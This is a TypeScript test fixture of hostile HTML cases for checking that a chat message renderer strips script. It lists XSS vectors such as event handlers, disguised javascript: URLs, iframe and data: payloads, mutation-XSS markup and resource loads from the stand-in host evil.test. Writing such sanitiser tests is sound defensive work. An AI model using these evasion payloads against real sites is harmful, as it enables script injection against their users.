/**
 * Hostile server HTML: each case calls `__pwned(name)` or loads from "evil.test" if anything of
 * it runs or loads. Shared by the component test and the Chromium run of the test page.
 */
export interface HostileCase {
  /**
   * Must be unique in the list: the test page uses it both as the React key and as the `data-case`
   * attribute that finds the rendered case. It is usually also the name passed to `__pwned`, but a
   * case with two triggers may report a second one, as `span-onmouseover` does with
   * `span-onclick`.
   */
  readonly name: string;
  /**
   * Handed to the message renderer unchanged as its text, so broken markup here is deliberate and
   * must not be tidied.
   */
  readonly html: string;
}

/**
 * Builds the call as source text: `P('iframe')` gives `__pwned('iframe')`. The single quotes let
 * it sit inside double-quoted attributes, and having no spaces keeps it whole in unquoted ones
 * such as in `comment-break`. The name is inserted without escaping, so it must not contain
 * quotes.
 */
const P = (name: string) => `__pwned('${name}')`;

/**
 * The cases cover event attributes, script addresses, outside resources, embedded documents and
 * markup that parsers repair in surprising ways. Several script addresses are disguised: in
 * `js-entity`, `&#106;` is j and `&#x61;` is a, so the attribute reads `javascript:` once decoded,
 * and in `js-tab` the URL parser drops the tab. A check on the raw text would miss both. Cases
 * such as `vbscript` and `style-url` never call `__pwned`, so an empty record alone does not prove
 * them blocked.
 */
export const HOSTILE_HTML_CASES: readonly HostileCase[] = [
  { name: 'script', html: `<p>hi</p><script>${P('script')}</script>` },
  { name: 'script-src', html: `<script src="http://evil.test/x.js"></script>` },
  { name: 'img-onerror', html: `<img src=x onerror="${P('img-onerror')}">` },
  { name: 'img-onload', html: `<img src="/static/pic.png" onload="${P('img-onload')}" alt="pic">` },
  { name: 'img-javascript', html: `<img src="javascript:${P('img-javascript')}" alt="j">` },
  { name: 'img-srcset', html: `<img srcset="http://evil.test/s.png 1x" src="/static/pic.png">` },
  { name: 'body-onload', html: `<body onload="${P('body-onload')}">x</body>` },
  { name: 'details-ontoggle', html: `<details open ontoggle="${P('details-ontoggle')}">x</details>` },
  { name: 'a-onclick', html: `<a href="https://ok.example/" onclick="${P('a-onclick')}">ok</a>` },
  {
    name: 'span-onmouseover',
    html: `<span onmouseover="${P('span-onmouseover')}" onclick="${P('span-onclick')}">x</span>`,
  },
  { name: 'js-href', html: `<a href="javascript:${P('js-href')}">tap</a>` },
  { name: 'js-case', html: `<a href="JaVaScRiPt:${P('js-case')}">tap</a>` },
  { name: 'js-entity', html: `<a href="&#106;&#x61;vascript:${P('js-entity')}">tap</a>` },
  { name: 'js-tab', html: `<a href="java&#x09;script:${P('js-tab')}">tap</a>` },
  { name: 'js-newline', html: `<a href="java&NewLine;script&colon;${P('js-newline')}">tap</a>` },
  { name: 'js-colon', html: `<a href="javascript&colon;${P('js-colon')}">tap</a>` },
  { name: 'js-leading-control', html: `<a href=" &#1;javascript:${P('js-leading-control')}">tap</a>` },
  { name: 'js-slashes', html: `<a href="javascript://%0a${P('js-slashes')}">tap</a>` },
  { name: 'js-port', html: `<a href="javascript:80/${P('js-port')}">tap</a>` },
  { name: 'vbscript', html: `<a href="vbscript:msgbox(1)">tap</a>` },
  { name: 'data-href', html: `<a href="data:text/html,<script>parent.${P('data-href')}</script>">tap</a>` },
  { name: 'svg-onload', html: `<svg onload="${P('svg-onload')}"><script>${P('svg-script')}</script></svg>` },
  { name: 'svg-link', html: `<svg><a xlink:href="javascript:${P('svg-link')}"><text>x</text></a></svg>` },
  { name: 'svg-image', html: `<svg><image href="http://evil.test/i.svg"/></svg>after` },
  { name: 'style-url', html: `<div style="background:url(http://evil.test/bg.png);color:red">x</div>` },
  {
    name: 'style-js-url',
    html: `<div style="background-image:url('javascript:${P('style-js-url')}')">x</div>`,
  },
  {
    name: 'style-element',
    html: `<style>@import 'http://evil.test/a.css'; *{background:url(http://evil.test/b.png)}</style>x`,
  },
  { name: 'iframe', html: `<iframe src="javascript:${P('iframe')}"></iframe>` },
  { name: 'iframe-srcdoc', html: `<iframe srcdoc="<script>parent.${P('iframe-srcdoc')}</script>"></iframe>` },
  {
    name: 'nested-iframes',
    html: `<iframe><iframe src="http://evil.test/f.html"></iframe></iframe><div><iframe src="data:text/html,<script>parent.${P('nested-iframes')}</script>"></iframe></div>`,
  },
  {
    name: 'object-embed',
    html: `<object data="http://evil.test/o.swf"></object><embed src="http://evil.test/e.swf">`,
  },
  {
    name: 'meta-refresh',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${P('meta-refresh')}">`,
  },
  { name: 'form-action', html: `<form action="javascript:${P('form-action')}"><button>go</button></form>` },
  { name: 'mxss-math', html: `<math><mtext><table><mglyph><style><img src=x onerror="${P('mxss-math')}">` },
  {
    name: 'noscript-title',
    html: `<noscript><p title="</noscript><img src=x onerror=${P('noscript-title')}>"></noscript>`,
  },
  { name: 'double-lt', html: `<<script>${P('double-lt')}//<</script>` },
  { name: 'split-tag', html: `<scr<script>ipt>${P('split-tag')}</script>` },
  { name: 'comment-break', html: `<!--<img src="--><img src=x onerror=${P('comment-break')}//">` },
  { name: 'template', html: `<template><img src=x onerror="${P('template')}"></template>` },
  { name: 'base-href', html: `<base href="javascript:${P('base-href')}//"><a href="x">x</a>` },
];
